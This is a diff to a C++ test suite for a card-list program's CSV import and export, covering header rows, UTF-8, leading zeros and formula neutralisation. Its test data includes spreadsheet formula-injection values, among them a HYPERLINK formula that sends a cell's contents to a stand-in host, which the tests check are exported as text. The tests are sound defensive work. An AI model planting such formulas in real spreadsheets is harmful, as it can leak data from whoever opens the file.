@@ -15,6 +15,7 @@
 #include "list_fixtures.h"
 #include "listops/list_context.h"
 #include "listops/merge_codes.h"
+#include "support/spreadsheet_trip.h"
 #include "listops/qsetlist.h"
 #include "listops/import_conversions.h"
 #include "platform/chain_exit.h"
@@ -274,16 +275,20 @@ TEST_F(ImportExportTest, TheLastRecordOfATextFile) {
 }
 
 // A spreadsheet's comma-separated values through the shipped IMPTFORM.TXT: the byte order mark,
-// quotes, a line end inside a quoted field, letters the PC set lacks, no final line end.
+// the header row, quotes, a line end inside a quoted field, letters the PC set lacks, the plain
+// 02982 and 0042 a spreadsheet writes back for ="02982" and ="0042", empty cells, no final line
+// end.
 TEST_F(ImportExportTest, ASpreadsheetsListComesInThroughTheShippedImportFormat) {
-  const std::string dates = "05 JAN 1988,31 DEC 2019,01 JUN 2024,0042,";
+  const std::string dates = "1988-01-05,2019-12-31,2024-06-01,0042";
   write_file(file("SHEET.CSV"),
-             "\xEF\xBB\xBF" "Dr.,M\xC3\xBCller-L\xC3\xBC" "denscheid,Hans J\xC3\xBCrgen,,\"Bl\xC3\xBCmchen & Co, KG\","
-             "\"Suite 5\r\n12 \"\"Main\"\" St\",\xC5\x81\xC3\xB3" "d\xC5\xBA,,12345-6789,(312) 555-1234," + dates +
-             "\"first, second\"\r\n"
-             ",Benoi\xCC\x82t,Luc\xC3\xAC" "a,,,,Paris,,,," + dates + "\n"
-             "Mrs,Lee,Ann,,,1 Main St,Austin,TX,78701-0000,(512) 555-0123," + dates);
-  ASSERT_TRUE(run("{ENTER}A:IMPTFORM.TXT{ENTER}SHEET.CSV{ENTER}SHEET{ENTER}"));
+             "\xEF\xBB\xBF" "title,last_name,first_name,middle,company,address,city,state,zip,phone,comments,"
+             "date1,date2,updated,ref_nr\r\n"
+             "Dr.,M\xC3\xBCller-L\xC3\xBC" "denscheid,Hans J\xC3\xBCrgen,,\"Bl\xC3\xBCmchen & Co, KG\","
+             "\"Suite 5\r\n12 \"\"Main\"\" St\",\xC5\x81\xC3\xB3" "d\xC5\xBA,,12345-6789,(312) 555-1234,"
+             "\"first, second\"," + dates + "\r\n"
+             ",Benoi\xCC\x82t,Luc\xC3\xAC" "a,,,,Paris,,,,,,,,\n"
+             "Mrs,Lee,Ann,,,1 Main St,Austin,TX,\"=\"\"02982\"\"\",(512) 555-0123,'=1+1," + dates);
+  ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}SHEET.CSV{ENTER}SHEET{ENTER}"));
   const std::vector<CardRecord> got = read_card_file(file("SHEET.CFD")).cards;
   ASSERT_EQ(got.size(), 3u);
   EXPECT_EQ(text_of(got[0], CardField::Title), "Dr.");
@@ -300,8 +305,16 @@ TEST_F(ImportExportTest, ASpreadsheetsListComesInThroughTheShippedImportFormat) 
   // A combining accent is a character the PC set lacks: the i stays, the accent becomes "?".
   EXPECT_EQ(text_of(got[1], CardField::LastName), "Benoi?t");
   EXPECT_EQ(text_of(got[1], CardField::FirstName), "Luc\x8D" "a");
+  // Empty cells are empty fields: no date, ZIP, telephone or Reference Nr made up.
+  EXPECT_EQ(got[1].date1(), 0);
+  EXPECT_EQ(got[1].date2(), 0);
+  EXPECT_EQ(got[1].update_date(), 0);
+  EXPECT_EQ(cardstore::zip_to_text(got[1]), "00000-0000");
+  EXPECT_EQ(cardstore::phone_to_text(got[1]), "(000) 000-0000");
   EXPECT_EQ(text_of(got[2], CardField::LastName), "Lee");
-  EXPECT_EQ(cardstore::zip_to_text(got[2]), "78701-0000");
+  EXPECT_EQ(cardstore::zip_to_text(got[2]), "02982-0000");
+  EXPECT_EQ(text_of(got[2], CardField::Comments), "=1+1");
+  EXPECT_EQ(got[2].ref_nr(), 42);
 }
 
 // An export format of one's own that ends its records with a FF code writes the page break
@@ -606,22 +619,93 @@ TEST_F(ImportExportTest, ExportedListComesBackByteForByteThroughTheShippedFormat
   expect_same_cards(read_card_file(file("BACK.CFD")).cards, cards);
 }
 
-// The shipped export is a spreadsheet's text: comma-separated values in UTF-8, one card a line,
-// every field whole, quoted where it must be, and no DOS end byte.
+// IMPTFORM.TXT's [HEADER]: the first line is skipped only when it is a header row (a letter
+// under the ZIP code or Reference Nr), so that a list without one loses no card.
+TEST_F(ImportExportTest, TheShippedImportFormatSkipsAHeaderRowAndNoCard) {
+  const std::string card = ",Lee,Ann,,,1 Main St,Austin,TX,78701,,,,,,0042\r\n";
+  const std::string empty_card = ",Kim,Bo,,,,,,,,,,,,\r\n";
+  struct Case {
+    const char* what;
+    std::string text;
+    std::size_t cards;
+  } cases[] = {
+      {"the suite's header row", "title,last_name,first_name,middle,company,address,city,state,zip,phone,comments,"
+                                 "date1,date2,updated,ref_nr\r\n" + card, 1},
+      {"a spreadsheet's own names", "Title,Name,First,Mid,Org,Street,Town,State,ZIP Code,Tel,Notes,D1,D2,Upd,Ref\r\n" +
+                                        card, 1},
+      {"no header row", card + card, 2},
+      {"no header row, the first card without ZIP and Reference Nr", empty_card + card, 2},
+  };
+  for (const Case& c : cases) {
+    write_file(file("IN.CSV"), c.text);
+    ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}IN.CSV{ENTER}IN{ENTER}")) << c.what;
+    EXPECT_EQ(read_card_file(file("IN.CFD")).cards.size(), c.cards) << c.what;
+    ctx = std::make_unique<ListContext>(m);
+  }
+}
+
+// F9 at IMPORT's format prompt lists the data directory and says where the shipped formats are.
+TEST_F(ImportExportTest, TheFormatPromptsListingSaysWhereTheShippedFormatsAre) {
+  EXPECT_FALSE(run("{ENTER}{F9}"));
+  EXPECT_EQ(m.text_at(22, 12, 37), "IMPTFORM.TXT IMPTBAR.TXT ON DRIVE A: ");
+}
+
+// The shipped export is a spreadsheet's text, the layout cfdtool dump writes: the byte order
+// mark, the header row, then comma-separated values in UTF-8, one card a line, every field
+// whole, quoted where it must be, empty fields empty, a text that would be a formula behind an
+// apostrophe, the ZIP code and Reference Nr as ="...", and no DOS end byte.
 TEST_F(ImportExportTest, TheShippedExportIsCommaSeparatedUtf8) {
-  write_card_file(file("MEMBERS.CFD"), awkward_cards(), cardstore::kKindOther);
+  std::vector<CardRecord> cards = awkward_cards();
+  cards.push_back(make_card({.zip = "02982-0000", .last = "=HYPERLINK(\"http://x/?\"&A1)", .first = "'@x",
+                             .city = "", .state = "", .comments = "-5", .street = "", .phone = "(401) 555-1234",
+                             .ref = 3,
+                             .date1 = static_cast<std::uint16_t>(cardstore::day_number_from_calendar(88, 6, 26))}));
+  cards.back().set_date2(0);
+  cards.back().set_update_date(0);
+  write_card_file(file("MEMBERS.CFD"), cards, cardstore::kKindOther);
   ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
   const std::vector<std::uint8_t> got = read_file(file("LIST.TXT"));
   const std::string text(got.begin(), got.end());
-  const std::string dates = "01 JAN 1900,01 JAN 1900,01 JAN 1900,0000,";
+  const std::string empty = ",,,,\"=\"\"0000\"\"\"\r\n";
   EXPECT_EQ(text,
-            "Mme,Beno\xC3\xAEt,Luc\xC3\xAC" "a,,,4 | 5 Bar St,St. Louis,MO,00000-0000,(000) 000-0000," + dates +
-                "\"Met at the fair, 1988\"\r\n"
-                "Dr.,van der Berg,Mary Ann,J.,\"Quill & Ink, Inc.\",\"\"\"The Oaks\"\", 12 Elm St\",Z\xC3\xBCrich,,00000-0000,"
-                "(000) 000-0000," + dates + "\"Gr\xC3\xBC\xC3\x9F" "e aus Z\xC3\xBCrich; \xC3\x9C" "ber 38 Zeichen lang, "
-                "\"\"ganz\"\"\"\r\n"
-                ",O'Brien,,,\"  leading blanks\",\"trailing blanks  \",\",\",\"\"\"\",00000-0000,(000) 000-0000," + dates +
-                std::string(70, 'x') + "\r\n");
+            "\xEF\xBB\xBFtitle,last_name,first_name,middle,company,address,city,state,zip,phone,comments,date1,date2,"
+            "updated,ref_nr\r\n"
+            "Mme,Beno\xC3\xAEt,Luc\xC3\xAC" "a,,,4 | 5 Bar St,St. Louis,MO,,,\"Met at the fair, 1988\"" + empty +
+                "Dr.,van der Berg,Mary Ann,J.,\"Quill & Ink, Inc.\",\"\"\"The Oaks\"\", 12 Elm St\",Z\xC3\xBCrich,,,,"
+                "\"Gr\xC3\xBC\xC3\x9F" "e aus Z\xC3\xBCrich; \xC3\x9C" "ber 38 Zeichen lang, \"\"ganz\"\"\"" + empty +
+                ",O'Brien,,,\"  leading blanks\",\"trailing blanks  \",\",\",\"\"\"\",,," + std::string(70, 'x') + empty +
+                ",\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",''@x,,,,,,\"=\"\"02982\"\"\",(401) 555-1234,'-5,1988-06-26,"
+                ",,\"=\"\"0003\"\"\"\r\n");
+}
+
+// The shipped export opened in LibreOffice and saved again: the byte order mark gives its letters
+// right, ZIP codes and Reference Nrs keep their leading zeros (the spreadsheet saves them as
+// 02982 and 0003), a text that a spreadsheet would run as a formula stays text; IMPORT through IMPTFORM.TXT takes what the spreadsheet saves back to
+// the very cards exported.
+TEST_F(ImportExportTest, TheShippedExportGoesThroughASpreadsheetAndBackUnchanged) {
+  if (!qs::test::have_soffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed";
+  std::vector<CardRecord> cards = awkward_cards();
+  cards.push_back(make_card({.zip = "02982-0000", .last = "@SUM(A1)", .first = "M\x81ller",
+                             .comments = "=HYPERLINK(\"http://x/?\"&A1)", .phone = "(401) 555-1234", .ref = 3,
+                             .date1 = static_cast<std::uint16_t>(cardstore::day_number_from_calendar(88, 6, 26))}));
+  write_card_file(file("MEMBERS.CFD"), cards, cardstore::kKindOther);
+  ASSERT_TRUE(run(std::string("{DOWN}{ENTER}LIST.TXT{ENTER}NMEMBERS{ENTER}") + kSelectAll));
+  const std::vector<std::uint8_t> exported = read_file(file("LIST.TXT"));
+  std::string strings;
+  const auto back = qs::test::through_spreadsheet(dir.path(), "LIST", std::string(exported.begin(), exported.end()),
+                                                  &strings);
+  ASSERT_TRUE(back) << "soffice could not convert the export";
+  if (!strings.empty()) {
+    EXPECT_NE(strings.find(">title<"), std::string::npos);  // the byte order mark is no part of a cell
+    EXPECT_NE(strings.find("M\xC3\xBCller"), std::string::npos);
+    EXPECT_NE(strings.find("&apos;=HYPERLINK("), std::string::npos);
+    EXPECT_NE(strings.find("&apos;@SUM(A1)"), std::string::npos);
+  }
+  EXPECT_NE(back->find(",02982,"), std::string::npos) << *back;
+  EXPECT_NE(back->find(",0003"), std::string::npos) << *back;
+  write_file(file("BACK.CSV"), *back);
+  ASSERT_TRUE(run("{ENTER}IMPTFORM.TXT{ENTER}BACK.CSV{ENTER}BACK{ENTER}"));
+  expect_same_cards(read_card_file(file("BACK.CFD")).cards, cards);
 }
 
 // Lists exported before with the bar-separated pair (EXPTBAR.CFS, a user's EXPTFORM.CFS in the
